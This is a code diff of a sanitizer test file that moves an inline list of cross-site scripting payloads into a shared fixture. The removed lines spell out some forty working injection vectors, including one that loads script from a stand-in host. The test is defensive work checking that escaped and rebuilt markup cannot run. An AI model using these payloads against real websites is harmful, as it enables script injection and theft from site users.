@@ -3,6 +3,7 @@ import { Window } from 'happy-dom';
 import { describe, expect, it } from 'vitest';
 import { cleanHtml, cleanInline, cssClean, cssColor, fmt, linkHref, richText } from './sanitize-rules';
 import { esc } from './value-rules';
+import { SCRIPT_SHAPES } from '../tests/support/markup-payloads';
 
 const win = new Window();
 /** Parses markup the way a browser does (happy-dom) and lists every element with its attributes. */
@@ -151,48 +152,6 @@ describe('the rich-text rebuilder', () => {
   });
 });
 
-// The classic shapes of script injection: none may come out as markup that can run.
-const XSS = [
-  '<script>alert(1)</script>',
-  '<SCRIPT SRC=//evil.in/x.js></SCRIPT>',
-  '<style>@import "//evil.in"</style>',
-  '<img src=x onerror=alert(1)>',
-  '<body onload=alert(1)>',
-  '<p onclick="alert(1)">x</p>',
-  '<a href="javascript:alert(1)">x</a>',
-  '<a href="JaVaScRiPt&colon;alert(1)">x</a>',
-  '<a href="&#106;avascript:alert(1)">x</a>',
-  '<a href="java\tscript:alert(1)">x</a>',
-  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
-  '<a href="https://ok.in" onmouseover="alert(1)">x</a>',
-  '<a href=https://ok.in/"onmouseover="alert(1)>x</a>',
-  '<a href="https://ok.in&quot; onmouseover=&quot;alert(1)">x</a>',
-  '<svg><script>alert(1)</script></svg>',
-  '<svg onload=alert(1)>',
-  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
-  '<iframe src="javascript:alert(1)"></iframe>',
-  '<object data="x.swf"></object><embed src="x.swf">',
-  '<template><img src=x onerror=alert(1)></template>',
-  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
-  '<<script>script>alert(1)<</script>/script>',
-  '<scr<script>ipt>alert(1)</scr</script>ipt>',
-  '<img """><script>alert(1)</script>">',
-  '<span style="background:url(javascript:alert(1))">x</span>',
-  '<span style="color:expression(alert(1))">x</span>',
-  '<span style="font-family:x;}</style><script>alert(1)</script>">x</span>',
-  '<div style="text-align:center;behavior:url(x.htc)">x</div>',
-  '&lt;script&gt;alert(1)&lt;/script&gt;',
-  '&amp;lt;img src=x onerror=alert(1)&amp;gt;',
-  '<!--><img src=x onerror=alert(1)>-->',
-  '<a href="tel:1" onclick=alert(1)>x</a>',
-  '<font color="#fff" face="x" onmouseover=alert(1)>x</font>',
-  '"><img src=x onerror=alert(1)>',
-  "'><svg/onload=alert(1)>",
-  '<form action="javascript:alert(1)"><button>x</button></form>',
-  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
-  '<base href="javascript:/">',
-  '<isindex type=image src=1 onerror=alert(1)>',
-];
 
 /** Markup that can run: a script-capable element, an event handler, or a script address. */
 function runs(markup: string): string[] {
@@ -209,7 +168,7 @@ function runs(markup: string): string[] {
 }
 
 describe('script injection', () => {
-  it.each(XSS)('%s survives no rebuilder or escape as runnable markup', (vector) => {
+  it.each(SCRIPT_SHAPES)('%s survives no rebuilder or escape as runnable markup', (vector) => {
     for (const out of [cleanHtml(vector).value, cleanInline(vector).value, fmt(vector).value, esc(vector), `<p title="${esc(vector)}">x</p>`]) {
       expect(runs(out), out).toEqual([]);
     }
